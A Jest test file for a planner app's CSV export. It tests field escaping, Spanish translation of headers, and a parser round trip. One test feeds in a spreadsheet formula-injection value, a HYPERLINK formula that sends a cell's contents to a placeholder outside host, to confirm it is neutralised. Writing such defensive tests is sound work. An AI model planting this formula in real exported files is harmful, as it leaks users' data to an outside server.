import { fc, test as propertyTest } from '@fast-check/jest';
import Papa from 'papaparse';

import { i18n, initI18n, installLanguage } from '../locales/i18n';
import type { Translate } from '../locales/translate';
import type { ClassRecord, TaskRecord } from '../storage/records';
import { makeClass, makeSubject, makeTask } from '../test/records';
import { buildExportText, escapeCSV, type ExportLists } from './csvExport';

let english: Translate;
let spanish: Translate;

beforeAll(async () => {
  await initI18n();
  await installLanguage('es');
  english = i18n.getFixedT('en');
  spanish = i18n.getFixedT('es');
});

const NOTHING: ExportLists = { tasks: [], classes: [], subjects: [] };

describe('one field', () => {
  it.each([
    ['an empty text', '', ''],
    ['no value', undefined, ''],
    ['null', null, ''],
    ['plain text', 'Essay', 'Essay'],
    ['a comma', 'Read ch. 1, 2', '"Read ch. 1, 2"'],
    ['one double quote', 'The "Odyssey', '"The ""Odyssey"'],
    ['only double quotes', '""', '""""""'],
    ['a line feed', 'line one\nline two', '"line one\nline two"'],
    ['a carriage return alone', 'one\rtwo', '"one\rtwo"'],
    ['a carriage return and a line feed', 'one\r\ntwo', '"one\r\ntwo"'],
    ['a semicolon', 'Monday;Friday', 'Monday;Friday'],
    ['spaces at both ends', '  padded  ', '  padded  '],
    ['emoji', 'Exam 📚🎓', 'Exam 📚🎓'],
    ['right-to-left text', 'מתמטיקה', 'מתמטיקה'],
    ['right-to-left text with a comma', 'رياضيات، جبر, ١', '"رياضيات، جبر, ١"'],
    ['a number read from storage', 42, '42'],
    ['an object read from storage', { title: 'x' }, ''],
  ])('%s', (_, value, expected) => {
    expect(escapeCSV(value)).toBe(expected);
  });

  it.each([
    [
      'an equals sign',
      '=HYPERLINK("http://x.example/?d="&A1)',
      '"\'=HYPERLINK(""http://x.example/?d=""&A1)"',
    ],
    ['a plus sign', '+1+2', "'+1+2"],
    ['a minus sign', '-2+3', "'-2+3"],
    ['a negative number read from storage', -5, "'-5"],
    ['an at sign', '@SUM(A1:A2)', "'@SUM(A1:A2)"],
    ['a tab', '\t=1', "'\t=1"],
    ['a carriage return', '\r=1', '"\'\r=1"'],
    ['a formula and a comma', '=1,2', '"\'=1,2"'],
  ])('a value that begins with %s is kept from being read as a formula', (_, value, expected) => {
    expect(escapeCSV(value)).toBe(expected);
  });

  it.each([
    ['a formula sign inside', 'a=b+c-d@e'],
    ['a space before the sign', ' =1'],
    ['an apostrophe already', "'=1"],
  ])('a value with %s is written as it is', (_, value) => {
    expect(escapeCSV(value)).toBe(value);
  });

  it('a title with one double quote comes out three characters longer', () => {
    const title = 'Chapter "5 notes';
    expect(escapeCSV(title)).toHaveLength(title.length + 3);
  });
});

describe('the whole file', () => {
  it('writes the worked example line by line', () => {
    const lists: ExportLists = {
      subjects: [makeSubject({ id: 'maths', name: 'Maths' })],
      tasks: [
        makeTask({
          title: 'Essay',
          taskType: 'Assignment',
          dueDate: '2025-03-07T16:00:00.000Z',
          dueTime: '2025-03-07T16:00:00.000Z',
          description: 'Read ch. 1, 2',
          completionDates: ['2025-03-07'],
        }),
      ],
      classes: [
        makeClass({
          className: 'Lecture',
          daysOfWeek: ['Monday', 'Wednesday'],
          startDate: '2025-02-03T00:00:00.000Z',
          endDate: null,
          startTime: '2025-02-03T09:00:00.000Z',
          endTime: null,
          notes: null,
        }),
      ],
    };
    expect(buildExportText(lists, english).split('\n')).toEqual([
      'Tasks',
      'Name,Subject,TaskType,DueDate,DueTime,Description,Completed',
      'Essay,Maths,Assignment,2025-03-07T16:00:00.000Z,2025-03-07T16:00:00.000Z,"Read ch. 1, 2",Yes',
      '',
      'Classes',
      'Name,Subject,DaysOfWeek,StartDate,EndDate,StartTime,EndTime,Notes',
      'Lecture,Maths,Monday;Wednesday,2025-02-03T00:00:00.000Z,,2025-02-03T09:00:00.000Z,,',
    ]);
  });

  it('has five lines and no final line feed when there is nothing to export', () => {
    expect(buildExportText(NOTHING, english)).toBe(
      'Tasks\nName,Subject,TaskType,DueDate,DueTime,Description,Completed\n\n' +
        'Classes\nName,Subject,DaysOfWeek,StartDate,EndDate,StartTime,EndTime,Notes',
    );
  });

  it('translates titles and headers but keeps task types and weekdays as stored', () => {
    const lists: ExportLists = {
      subjects: [makeSubject()],
      tasks: [makeTask({ title: 'Ensayo', taskType: 'Exam', completionDates: [] })],
      classes: [makeClass({ className: 'Clase', daysOfWeek: ['Monday', 'Thursday'] })],
    };
    const lines = buildExportText(lists, spanish).split('\n');
    expect(lines.slice(0, 2)).toEqual([
      'Tareas',
      'Nombre,Asignatura,Tipo de Tarea,Fecha de Vencimiento,Hora de Vencimiento,Descripción,Completada',
    ]);
    expect(lines[2]).toMatch(/^Ensayo,Maths,Exam,.*,No$/);
    expect(lines.slice(4, 6)).toEqual([
      'Clases',
      'Nombre,Asignatura,Días,Fecha de Inicio,Fecha de Fin,Hora de Inicio,Hora de Fin,Notas',
    ]);
    expect(lines[6]).toMatch(/^Clase,Maths,Monday;Thursday,/);
  });

  it('keeps the order of the store lists', () => {
    const lists: ExportLists = {
      subjects: [],
      tasks: ['c', 'a', 'b'].map((id) => makeTask({ id, title: id })),
      classes: ['z', 'y'].map((id) => makeClass({ id, className: id })),
    };
    const names = buildExportText(lists, english)
      .split('\n')
      .map((text) => text.split(',')[0]);
    expect(names).toEqual(['Tasks', 'Name', 'c', 'a', 'b', '', 'Classes', 'Name', 'z', 'y']);
  });
});

describe('subject and completion columns', () => {
  const subjects = [
    makeSubject({ id: 'maths', name: 'Maths' }),
    makeSubject({ id: 'maths', name: 'Second Maths' }),
    { ...makeSubject({ id: 'odd' }), name: 7 as unknown as string },
  ];
  // The lines between the header and the empty line, or after the class header.
  const taskLine = (task: TaskRecord) =>
    buildExportText({ subjects, tasks: [task], classes: [] }, english)
      .split('\n')
      .slice(2, -3)
      .join('\n');
  const classLine = (lesson: ClassRecord) =>
    buildExportText({ subjects, tasks: [], classes: [lesson] }, english)
      .split('\n')
      .slice(5)
      .join('\n');

  it.each([
    ['the first subject with the id', 'maths', 'Maths'],
    ['a deleted subject', 'gone', 'Unknown'],
    ['an empty subject id', '', 'Unknown'],
    ['a subject name read as a number', 'odd', '7'],
  ])('a task names %s', (_, subjectId, name) => {
    expect(taskLine(makeTask({ title: 'T', subjectId })).split(',')[1]).toBe(name);
    expect(classLine(makeClass({ className: 'C', subjectId })).split(',')[1]).toBe(name);
  });

  it.each([
    ['a one-off task completed through its due date', 'Yes', ['2025-03-07T09:00:00.000Z']],
    ['a repeating task with one completed week', 'Yes', ['2025-03-14']],
    ['a task without completion dates', 'No', []],
    ['a task whose completion dates are missing from storage', 'No', undefined],
  ])('%s is exported as %s', (_, expected, completionDates) => {
    const task = makeTask({ repeating: true, completionDates: completionDates as string[] });
    expect(taskLine(task).split(',').at(-1)).toBe(expected);
  });

  it('writes absent optional values of a class as empty fields', () => {
    const lesson = {
      ...makeClass({ className: 'Lab', subjectId: 'maths' }),
      daysOfWeek: undefined,
      endDate: undefined,
      startTime: undefined,
      endTime: undefined,
      notes: undefined,
    } as unknown as ClassRecord;
    expect(classLine(lesson)).toBe(`Lab,Maths,,${lesson.startDate},,,,`);
  });

  it('keeps a line break of a description inside its quoted field', () => {
    const line = taskLine(makeTask({ title: 'T', description: 'first\nsecond' }));
    expect(line).toContain(',"first\nsecond",');
  });
});

describe('reading the file back', () => {
  const awkward = fc.string({
    unit: fc.oneof(
      fc.constantFrom(',', '"', '\n', '\r', ';', ' ', '📚', 'ש', 'ع', '\u200f'),
      fc.constantFrom('=', '+', '-', '@', '\t', "'"),
      fc.string({ unit: 'grapheme', minLength: 1, maxLength: 1 }),
    ),
    maxLength: 12,
  });
  const optional = fc.option(awkward, { nil: null });
  const task = fc.record({
    title: awkward,
    subjectId: fc.constantFrom('maths', 'gone'),
    taskType: fc.constantFrom('Assignment', 'Homework', 'Revision', 'Exam', 'Reminder', 'Meeting'),
    dueDate: awkward,
    dueTime: awkward,
    description: optional,
    completionDates: fc.array(fc.constant('2025-03-07'), { maxLength: 2 }),
  });
  const lesson = fc.record({
    className: awkward,
    subjectId: fc.constantFrom('maths', 'gone'),
    daysOfWeek: fc.subarray(['Monday', 'Tuesday', 'Wednesday', 'Thursday', 'Friday']),
    startDate: awkward,
    endDate: optional,
    startTime: awkward,
    endTime: optional,
    notes: optional,
  });

  propertyTest.prop({
    tasks: fc.array(task, { maxLength: 4 }),
    classes: fc.array(lesson, { maxLength: 4 }),
    subjectName: awkward,
  })(
    'a CSV parser gives back every stored value',
    ({ tasks: taskFields, classes: classFields, subjectName }) => {
      const tasks = taskFields.map((fields, index) => makeTask({ id: `t${index}`, ...fields }));
      const classes = classFields.map((fields, index) => makeClass({ id: `c${index}`, ...fields }));
      const subjects = [makeSubject({ id: 'maths', name: subjectName })];
      const text = buildExportText({ tasks, classes, subjects }, english);

      const parsed = Papa.parse<string[]>(text, { delimiter: ',', newline: '\n', quoteChar: '"' });
      expect(parsed.errors).toEqual([]);
      // A value that a spreadsheet would take for a formula reads back behind an apostrophe.
      const cell = (value: string | null | undefined) => {
        const text = value ?? '';
        return /^[=+\-@\t\r]/.test(text) ? `'${text}` : text;
      };
      const subject = (id: string) => cell(id === 'maths' ? subjectName : 'Unknown');
      expect(parsed.data).toEqual([
        ['Tasks'],
        ['Name', 'Subject', 'TaskType', 'DueDate', 'DueTime', 'Description', 'Completed'],
        ...tasks.map((stored) => [
          cell(stored.title),
          subject(stored.subjectId),
          stored.taskType,
          cell(stored.dueDate),
          cell(stored.dueTime),
          cell(stored.description),
          stored.completionDates.length > 0 ? 'Yes' : 'No',
        ]),
        [''],
        ['Classes'],
        ['Name', 'Subject', 'DaysOfWeek', 'StartDate', 'EndDate', 'StartTime', 'EndTime', 'Notes'],
        ...classes.map((stored) => [
          cell(stored.className),
          subject(stored.subjectId),
          stored.daysOfWeek.join(';'),
          cell(stored.startDate),
          cell(stored.endDate),
          cell(stored.startTime),
          cell(stored.endTime),
          cell(stored.notes),
        ]),
      ]);
    },
    60_000,
  );
});
